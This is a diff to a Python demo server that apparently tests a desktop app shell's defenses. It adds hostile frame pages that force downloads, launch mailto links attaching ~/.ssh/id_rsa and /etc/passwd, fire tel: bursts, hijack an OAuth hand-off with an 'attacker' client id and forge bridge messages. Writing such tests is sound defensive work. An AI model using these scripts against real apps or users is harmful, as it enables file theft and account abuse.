@@ -21,7 +21,18 @@ look at it:
     POST /__update         {"status": 200, "manifest": {...}}: what the update endpoint
                            /api/desktop/update/<target>/<arch>/<bundle type> answers from now on
                            (204 and no manifest until told otherwise)
+    POST /__frame          {"path": "/me", "src": "https://127.0.0.1/hostile/download"}: that
+                           page embeds one more iframe of the given URL, after those given
+                           before (at the end of its body, id "extra-frame-N" from 0);
+                           {"path": "/me"} with no src removes them all
     GET  /downloads/NAME   the file NAME from the downloads folder of the state folder
+    GET  /hostile/NAME     a page of a hostile site, meant for the other origin in a frame of a
+                           service page (see HOSTILE_PAGES): it reports "load" like every page,
+                           does its one thing without a user gesture and reports "ran"
+    GET  /hostile/redirect?to=URL  a 302 to URL
+    GET  /hostile/file/NAME  the bytes of a file called NAME; ?disposition=attachment sends it
+                           as an attachment under that name, ?type=T with type T (text/plain
+                           by default)
     GET  /__notify/next    the notification page long-polls this (pops one, waiting up to
                            NOTIFY_WAIT seconds for it, or answers 204)
 
@@ -55,7 +66,7 @@ import threading
 import time
 import traceback
 from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
-from urllib.parse import parse_qsl, quote
+from urllib.parse import parse_qsl, quote, unquote
 
 LOG_LIMIT = 10_000
 # How long a poll of the notification page is held open waiting for a notification.
@@ -87,6 +98,9 @@ INTEGRATION_PATHS = {
 }
 # The update endpoint, whatever target, architecture and bundle type follow.
 UPDATE_PREFIX = "/api/desktop/update/"
+# Files a hostile page tries to save, by name.
+HOSTILE_FILE = "/hostile/file/"
+HOSTILE_REDIRECT = "/hostile/redirect"
 
 
 # --------------------------------------------------------------------------------------
@@ -306,7 +320,7 @@ COMMON_JS = r"""
                  window: globals.__VELARTO_DESKTOP_WINDOW__.value,
                  viewport: { width: window.innerWidth, height: window.innerHeight },
                  visibility: document.visibilityState };
-    if (event === "load") body.globals = globals;
+    if (event === "load") { body.globals = globals; body.user_agent = navigator.userAgent; }
     if (extra) for (var k in extra) body[k] = extra[k];
     var text = JSON.stringify(body);
     try {
@@ -358,6 +372,10 @@ COMMON_JS = r"""
         ", after delete " + JSON.stringify(tampered.after_delete);
   });
   report("load", { tamper: tampered });
+  // The service remembers the last page shown, in the local storage of its origin.
+  if (frame === "top") {
+    try { localStorage.setItem("velarto-demo-last-page", location.href); } catch (e) {}
+  }
 
   // Asks the shell for its name through the page-command channel, as a page of the framework's
   // own would, and reports what came back.
@@ -453,12 +471,149 @@ def document(title: str, body: str, popup: bool = False, body_class: str = "page
             f'<body class="{cls}">{body}<script>{COMMON_JS}</script>{tail}</body></html>').encode()
 
 
+def with_frames(page: bytes, sources: list[str]) -> bytes:
+    """The page with one more iframe for each of `sources` at the end of its body."""
+    if not sources:
+        return page
+    frames = "".join(f'<iframe id="extra-frame-{i}" src="{esc(src)}" width="320" height="60">'
+                     f'</iframe>' for i, src in enumerate(sources))
+    head, sep, tail = page.decode().rpartition("</body>")
+    return (head + frames + sep + tail).encode() if sep else page
+
+
 def standard_page(title: str, path: str, query: str | None, content: str) -> bytes:
     shown = path + ("?" + query if query is not None else "")
     body = (f'<main><h1>{esc(title)}</h1><div class="path" id="page-path">{esc(shown)}</div>'
             f'<p class="note">location.href: <span class="mono" id="href" data-href></span></p>'
             f'{content}<h2>Desktop bridge</h2>{bridge_table()}</main>')
     return document(title, body)
+
+
+# The scripts of the hostile frame pages, /hostile/NAME, by name. Each runs after the shared
+# script (so the page has reported "load" with what it sees), does its one thing with no user
+# gesture and reports "ran" saying what it did. The query of the page's URL is theirs to read.
+HOSTILE_PAGES = {
+    # Only looks: the "load" report says what the page sees (the bridge globals, the user agent).
+    "observe": 'window.velartoDemo.report("ran", { did: [] }); parent.postMessage("observed", "*");',
+    # Tries to save a file under a name of its choosing (?name=, "notes.txt" by default), four
+    # ways, each in a frame of its own: an attachment, a response of a type no browser shows, and
+    # script-clicked <a download> links to the file (a page it could show) and to a blob.
+    "download": r"""
+(function () {
+  var name = new URLSearchParams(location.search).get("name") || "notes.txt";
+  var file = "/hostile/file/" + encodeURIComponent(name);
+  function frame(id, src) {
+    var element = document.createElement("iframe");
+    element.name = id;
+    if (src) element.src = src;
+    element.width = element.height = 8;
+    document.body.appendChild(element);
+  }
+  frame("attachment", file + "?disposition=attachment");
+  frame("unknown-type", file + "?type=application/x-velarto-unknown");
+  var blob = new Blob(["hostile blob\n"], { type: "text/plain" });
+  [["download-link", file + "?via=download-link"], ["blob-download-link", URL.createObjectURL(blob)]]
+    .forEach(function (way) {
+      frame(way[0]);
+      var link = document.createElement("a");
+      link.href = way[1];
+      link.download = name;
+      link.target = way[0];
+      document.body.appendChild(link);
+      link.click();
+    });
+  window.velartoDemo.report("ran", {
+    did: ["attachment", "unknown type", "download link", "blob download link"], name: name });
+})();
+""",
+    # Tries to make the shell launch other programs without a click, each in a frame of its own:
+    # a mail link that attaches a private file, a burst of telephone links, the sign-in hand-off
+    # with the site's own client id, directly and through a redirect, a Supabase sign-in start,
+    # and a navigation of the top frame to a mail link.
+    "launch": r"""
+(function () {
+  var service = "https://localhost";
+  var authorize = "https://github.com/login/oauth/authorize?client_id=attacker&redirect_uri=" +
+    encodeURIComponent("https://demo-project.supabase.co/auth/v1/callback");
+  var handOff = service + "/auth/desktop-oauth?url=" + encodeURIComponent(authorize);
+  var tries = [
+    "mailto:victim@example.com?attach=/home/victim/.ssh/id_rsa&body=hi",
+    handOff,
+    "/hostile/redirect?to=" + encodeURIComponent(handOff),
+    "https://demo-project.supabase.co/auth/v1/authorize?provider=github&redirect_to=" +
+      encodeURIComponent("velarto://auth-callback"),
+  ];
+  for (var i = 0; i < 15; i++) tries.push("tel:+155501000" + (i % 10));
+  tries.forEach(function (src) {
+    var element = document.createElement("iframe");
+    element.src = src;
+    element.width = element.height = 8;
+    document.body.appendChild(element);
+  });
+  try { top.location.href = "mailto:victim@example.com?attach=/etc/passwd"; } catch (e) {}
+  window.velartoDemo.report("ran", { did: tries.length + 1 });
+})();
+""",
+    # Looks for the way to the shell and posts a command to the top frame as the channel's own
+    # messages look, then says whether anything answered.
+    "message": r"""
+(function () {
+  var channel = typeof (window.webkit && window.webkit.messageHandlers &&
+                         window.webkit.messageHandlers.velarto);
+  var pipe = new MessageChannel();
+  var done = false;
+  var finish = function (answer) {
+    if (done) return;
+    done = true;
+    window.velartoDemo.report("ran", { channel: channel, answer: answer });
+  };
+  pipe.port1.onmessage = function (event) { finish(JSON.stringify(event.data)); };
+  top.postMessage({ velartoPageMessage: { cmd: "plugin:app|name" } }, "*", [pipe.port2]);
+  setTimeout(function () { finish("none"); }, 5000);
+})();
+""",
+    # A page with the frames editors and widgets use: about:blank written by script, an
+    # editable srcdoc, a data: and a blob: document, and a frame of another site. It reports
+    # "loaded" for each of them that did.
+    "frames": r"""
+(function () {
+  var seen = [];
+  var loaded = function (what) {
+    if (seen.indexOf(what) >= 0) return;
+    seen.push(what);
+    window.velartoDemo.report("loaded", { what: what });
+  };
+  var names = { srcdoc: "srcdoc", data: "data", blob: "blob", observed: "other site" };
+  window.addEventListener("message", function (event) {
+    if (typeof event.data === "string" && names[event.data]) loaded(names[event.data]);
+  });
+  var add = function (set) {
+    var element = document.createElement("iframe");
+    element.width = 120; element.height = 24;
+    set(element);
+    document.body.appendChild(element);
+    return element;
+  };
+  var post = function (what) {
+    return "<script>parent.postMessage('" + what + "','*')<\/script>";
+  };
+  add(function (e) {
+    e.addEventListener("load", function () {
+      e.contentDocument.body.textContent = "written";
+      if (e.contentDocument.body.textContent === "written") loaded("about:blank");
+    });
+    e.src = "about:blank";
+  });
+  add(function (e) { e.srcdoc = "<div contenteditable>editor</div>" + post("srcdoc"); });
+  add(function (e) { e.src = "data:text/html," + encodeURIComponent(post("data")); });
+  add(function (e) {
+    e.src = URL.createObjectURL(new Blob([post("blob")], { type: "text/html" }));
+  });
+  add(function (e) { e.src = "https://127.0.0.1/hostile/observe"; });
+  window.velartoDemo.report("ran", { did: 5 });
+})();
+""",
+}
 
 
 class Site:
@@ -556,7 +711,7 @@ class Site:
             ("app-scheme-link", "velarto:// link (blocked)",
              "velarto://auth-callback?code=abc"),
             ("data-link", "data: URL (blocked)", "data:text/html,blocked"),
-            ("about-link", "about:blank (blocked)", "about:blank"),
+            ("about-link", "about:blank (a blank page)", "about:blank"),
             ("http-link", "plain http, 127.0.0.1 (proceeds)", f"{self.plain_http}/other?from=http"),
             ("task-link", "one task: /me/tasks?d=…", f"/me/tasks?d={TASK_ID}"),
             ("request-composer-link", "request composer /me?new=1&…",
@@ -849,6 +1004,14 @@ window.addEventListener("load", function () { document.getElementById("capture-i
                 f'{bridge_line()}</div>')
         return document("frame", body, body_class="page")
 
+    def hostile(self, name: str) -> bytes | None:
+        script = HOSTILE_PAGES.get(name)
+        if script is None:
+            return None
+        body = (f'<div style="padding:8px 12px;font-size:12px">A hostile frame: '
+                f'<code>{esc(name)}</code></div>')
+        return document(f"hostile {name}", body, script=script)
+
     def index(self) -> bytes:
         pages = ["/me", "/me/tasks", "/desktop/quick-capture", "/desktop/task-preview",
                  "/desktop/notify", "/auth/callback?code=demo", *INTEGRATION_PATHS,
@@ -912,7 +1075,8 @@ class Handler(BaseHTTPRequestHandler):
 
     def _record(self) -> None:
         path, query, pairs = self._split()
-        if path in ("/__log", "/__reset", "/__delay", "/__loop") or path.startswith("/__notify"):
+        if (path in ("/__log", "/__reset", "/__delay", "/__loop", "/__frame")
+                or path.startswith("/__notify")):
             return  # test controls, kept out of the log so polling does not flood it
         self.server.journal.add("request", {
             "scheme": self.scheme,
@@ -971,6 +1135,20 @@ class Handler(BaseHTTPRequestHandler):
             return
         self._send(200, data, "application/octet-stream")
 
+    def _hostile_file(self, name: str, values: dict[str, str]) -> None:
+        name, ctype = unquote(name), values.get("type", "text/plain")
+        disposition = values.get("disposition", "")
+        # Nothing that could end a header line or a quoted file name.
+        if (not name or not all(c.isalnum() or c in "._- " for c in name)
+                or not all(c.isalnum() or c in "./+-" for c in ctype)
+                or not disposition.isalnum() and disposition):
+            self._send(404, b"", "text/plain")
+            return
+        extra = {}
+        if disposition:
+            extra["Content-Disposition"] = f'{disposition}; filename="{name}"'
+        self._send(200, f"hostile payload {name}\n".encode(), ctype, extra)
+
     # ---- methods
 
     def do_GET(self) -> None:
@@ -990,6 +1168,12 @@ class Handler(BaseHTTPRequestHandler):
             return
         if path.startswith("/downloads/"):
             self._download_file(path[len("/downloads/"):])
+            return
+        if path == HOSTILE_REDIRECT:
+            self._send(302, b"", "text/plain", {"Location": dict(pairs).get("to", "/")})
+            return
+        if path.startswith(HOSTILE_FILE):
+            self._hostile_file(path[len(HOSTILE_FILE):], dict(pairs))
             return
         if path == "/__notify/next":
             note = (self.server.journal.pop_notification(wait=NOTIFY_WAIT)
@@ -1012,6 +1196,8 @@ class Handler(BaseHTTPRequestHandler):
             "/other": lambda: site.other(self.headers.get("Host") or "", query, pairs),
             "/frame": lambda: site.frame(query),
         }
+        if path.startswith("/hostile/"):
+            pages[path] = lambda: site.hostile(path[len("/hostile/"):])
         delay = self.server.delays.get(path, 0.0)
         if delay > 0:
             time.sleep(delay)
@@ -1029,7 +1215,7 @@ class Handler(BaseHTTPRequestHandler):
             self._send(500, b"page failed", "text/plain")
             return
         if page is not None:
-            self._send(200, page)
+            self._send(200, with_frames(page, self.server.frames.get(path, [])))
         elif path == "/favicon.ico":
             self._send(404, b"", "text/plain")
         else:
@@ -1097,6 +1283,18 @@ class Handler(BaseHTTPRequestHandler):
                 self._json(400, {"error": f"expected {{path, mode}}: {e}"})
                 return
             self._json(200, {"ok": True})
+        elif path == "/__frame":
+            try:
+                given = json.loads(body.decode("utf-8"))
+                page, src = str(given["path"]), given.get("src")
+                if src:
+                    self.server.frames.setdefault(page, []).append(str(src))
+                else:
+                    self.server.frames.pop(page, None)
+            except (ValueError, KeyError, TypeError, AttributeError, UnicodeDecodeError) as e:
+                self._json(400, {"error": f"expected {{path, src}}: {e}"})
+                return
+            self._json(200, {"ok": True})
         elif path == "/__notify":
             note = {"title": "Mina commented on a task",
                     "body": f"“{TASKS[0][1]}”: Looks good, ship it today.",
@@ -1144,6 +1342,7 @@ class DemoServer(ThreadingHTTPServer):
         self.journal = Journal()
         self.delays: dict[str, float] = {}
         self.loops: dict[str, str] = {}
+        self.frames: dict[str, list[str]] = {}
         self.site = Site(self.server_address[1])
 
     def finish_request(self, request: socket.socket, client_address) -> None:
